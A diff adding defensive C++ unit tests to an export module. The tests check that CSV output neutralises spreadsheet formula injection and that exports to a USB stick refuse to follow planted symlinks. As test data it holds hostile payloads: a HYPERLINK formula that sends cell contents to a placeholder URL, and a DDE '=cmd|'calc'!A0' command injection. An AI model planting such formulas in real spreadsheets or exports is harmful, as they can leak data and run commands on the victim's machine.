@@ -4,6 +4,7 @@
 
 #include <cstdlib>
 #include <ctime>
+#include <filesystem>
 #include <fstream>
 #include <sstream>
 
@@ -97,6 +98,76 @@ TEST_F(Export, SouborVznikneCelyNeboVubec) {
     EXPECT_FALSE(std::ifstream(z.soubor + ".part").good());
     // No database: an error, not a crash.
     EXPECT_FALSE(exportuj(slozka / "chybi.db", slozka.cesta, co_exportovat::udalosti, p, {}, POLEDNE).ok);
+}
+
+// Recipe names a spreadsheet would run as formulas come out as text; numbers,
+// negative ones included, stay numbers.
+TEST_F(Export, TextyNezacinajiVzorcem) {
+    const std::string vzorce[] = {"=HYPERLINK(\"http://x/?\"&A1;\"klik\")", "+1+1", "-2+3", "@SUM(1+1)",
+                                  "=cmd|'calc'!A0", "\tx", "\r=1"};
+    {
+        databaze_historie db(cesta);
+        db.zacni();
+        int64_t ms = (POLEDNE + 10) * 1000;
+        for (const std::string& v : vzorce)
+            db.zapis(udalost{ms++, 0, druh_udalosti::program_nacten, v, "", v, zdroj_zmeny::soubor, 0});
+        db.zapis(udalost{ms++, 3, druh_udalosti::zadana, "SP_ruc", "-12.5", "-3", zdroj_zmeny::servis, 3});
+        db.potvrd();
+    }
+    databaze_historie db(cesta, true);
+    std::ostringstream o;
+    pozadavek_exportu p;
+    p.od_s = p.do_s = POLEDNE + 10;
+    EXPECT_EQ(pis_udalosti_csv(db, p, o, {}), 8);
+    EXPECT_EQ(o.str(),
+              "\xEF\xBB\xBF"
+              "Čas;Zóna;Druh;Položka;Původní;Nová;Zdroj\r\n"
+              "16.12.2026 12:00:10;;Načten program;\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"klik\"\")\";;"
+              "\"'=HYPERLINK(\"\"http://x/?\"\"&A1;\"\"klik\"\")\";soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;'+1+1;;'+1+1;soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;'-2+3;;'-2+3;soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;'@SUM(1+1);;'@SUM(1+1);soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;'=cmd|'calc'!A0;;'=cmd|'calc'!A0;soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;'\tx;;'\tx;soubor\r\n"
+              "16.12.2026 12:00:10;;Načten program;\"'\r=1\";;\"'\r=1\";soubor\r\n"
+              "16.12.2026 12:00:10;3;Žádaná teplota;SP_ruc;-12,5;-3;servis, úroveň 3\r\n");
+}
+
+// A stick prepared with links named like the next export (the temporary and the
+// final name) or a link in place of the folder: nothing outside changes, and a
+// refused export says why.
+TEST_F(Export, OdkazyNaFlashceNikamNevedou) {
+    const std::string venku = slozka / "aplikace.ini";
+    const std::string venku2 = slozka / "regulatory.ini";
+    { std::ofstream(venku) << "[COM_cislo]\r\n"; }
+    { std::ofstream(venku2) << "[REGULATOR_1]\r\n"; }
+    auto obsah = [](const std::string& c) {
+        std::ifstream f(c, std::ios::binary);
+        return std::string((std::istreambuf_iterator<char>(f)), {});
+    };
+    const pozadavek_exportu p{POLEDNE, POLEDNE + 60, {1}, 0, ~0u};
+    const std::string usb = slozka / "usb";
+    std::filesystem::create_directory(usb);
+    std::filesystem::create_symlink(venku, usb + "/trendy_20261216_120000.csv.part");
+    std::filesystem::create_symlink(venku2, usb + "/trendy_20261216_120000.csv");
+    std::filesystem::create_symlink(venku2, usb + "/udalosti_20261216_120000.csv");
+    const auto r = exportuj(cesta, usb, co_exportovat::trendy, p, {}, POLEDNE);
+    EXPECT_FALSE(r.ok);
+    EXPECT_NE(r.chyba.find("trendy_20261216_120000.csv.part"), std::string::npos) << r.chyba;
+    // Only the final name a link: the export replaces the link, never writes through it.
+    const auto u = exportuj(cesta, usb, co_exportovat::udalosti, p, {}, POLEDNE);
+    EXPECT_TRUE(u.ok) << u.chyba;
+    EXPECT_FALSE(std::filesystem::is_symlink(usb + "/udalosti_20261216_120000.csv"));
+    // The folder itself a link.
+    std::filesystem::create_directory(slozka / "jinde");
+    std::filesystem::create_symlink(slozka / "jinde", slozka / "usb_odkaz");
+    const auto f = exportuj(cesta, slozka / "usb_odkaz", co_exportovat::udalosti, p, {}, POLEDNE);
+    EXPECT_FALSE(f.ok);
+    EXPECT_NE(f.chyba.find("link"), std::string::npos) << f.chyba;
+    EXPECT_TRUE(std::filesystem::is_empty(slozka / "jinde"));
+
+    EXPECT_EQ(obsah(venku), "[COM_cislo]\r\n");
+    EXPECT_EQ(obsah(venku2), "[REGULATOR_1]\r\n");
 }
 
 TEST(NastaveniHistorie, VychoziHodnotyANesmyslnyStrop) {
